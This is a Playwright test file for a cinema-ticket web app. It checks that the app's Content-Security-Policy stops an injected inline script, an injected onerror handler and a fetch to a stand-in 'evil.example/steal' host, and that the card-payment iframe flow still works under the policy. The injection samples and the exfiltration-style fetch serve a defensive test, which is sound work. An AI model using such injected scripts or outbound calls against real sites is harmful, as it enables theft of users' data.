// The page's Content-Security-Policy: a script injected into the page does not run, the page
// reaches no server but the build's, and the payment page the app writes (which inherits the
// policy) still posts its form and leads to the card page.
import type { Page } from '@playwright/test';

import { APPROVED, reachCheckout } from './checkoutRoad';
import { APP_URL, expect, launch, test } from './fixtures';
import { acknowledge, front } from './locators';

const frameOf = (page: Page) => page.frameLocator('iframe[title="Pago con tarjeta"]');

test.describe('what runs in the page', () => {
  test('an injected inline script or handler does not run, and no other server is reached', async ({
    page,
    logs,
  }) => {
    logs.expectError('Executing inline');
    logs.expectError('Connecting to');
    logs.expectError('Fetch API cannot load');
    await launch(page);
    const outcome = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
      const marks = window as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      script.textContent = 'window.injectedScript = true';
      document.body.appendChild(script);
      const image = document.createElement('img');
      image.setAttribute('onerror', 'window.injectedHandler = true');
      image.src = 'data:,nothing';
      document.body.appendChild(image);
      const fetched = await fetch('https://evil.example/steal')
        .then(() => 'answered')
        .catch(() => 'refused');
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { script: marks.injectedScript, handler: marks.injectedHandler, fetched, seen };
    });
    expect(outcome.script).toBeUndefined();
    expect(outcome.handler).toBeUndefined();
    expect(outcome.fetched).toBe('refused');
    expect(outcome.seen).toEqual(
      expect.arrayContaining(['script-src-elem inline', 'connect-src https://evil.example/steal']),
    );
    // The app itself still works under the policy.
    await page.getByRole('tab', { name: 'Cines' }).click();
    await expect(page.getByRole('tab', { name: 'Cines' })).toHaveAttribute('aria-selected', 'true');
    expect(new URL(page.url()).origin).toBe(APP_URL);
  });

  test('the payment page the app writes still posts to the bridge and reaches the card page', async ({
    page,
    logs,
  }) => {
    const violations: string[] = [];
    page.on('console', (message) => {
      if (message.text().includes('Content Security Policy')) violations.push(message.text());
    });
    await reachCheckout(page);
    await page.getByRole('button', { name: 'Finalizar' }).click();
    await front(page).getByLabel('Introduce tu email').fill('ana+cine@example.com');
    await page.getByRole('checkbox', { name: /^He leido y acepto/ }).click();
    await page.getByRole('button', { name: /^Pagar \d/ }).click();
    await acknowledge(page, '¡IMPORTANTE!');
    const frame = frameOf(page);
    await frame.getByLabel('Número de tarjeta').fill(APPROVED);
    await frame.getByLabel('Caducidad (MM/AA)').fill('12/30');
    await frame.getByLabel('CVV').fill('123');
    await frame.getByRole('button', { name: 'Pagar' }).click();
    await expect(frame.getByText('Pago realizado')).toBeVisible();
    expect(violations).toEqual([]);
    expect(logs.error).toEqual([]);
  });
});
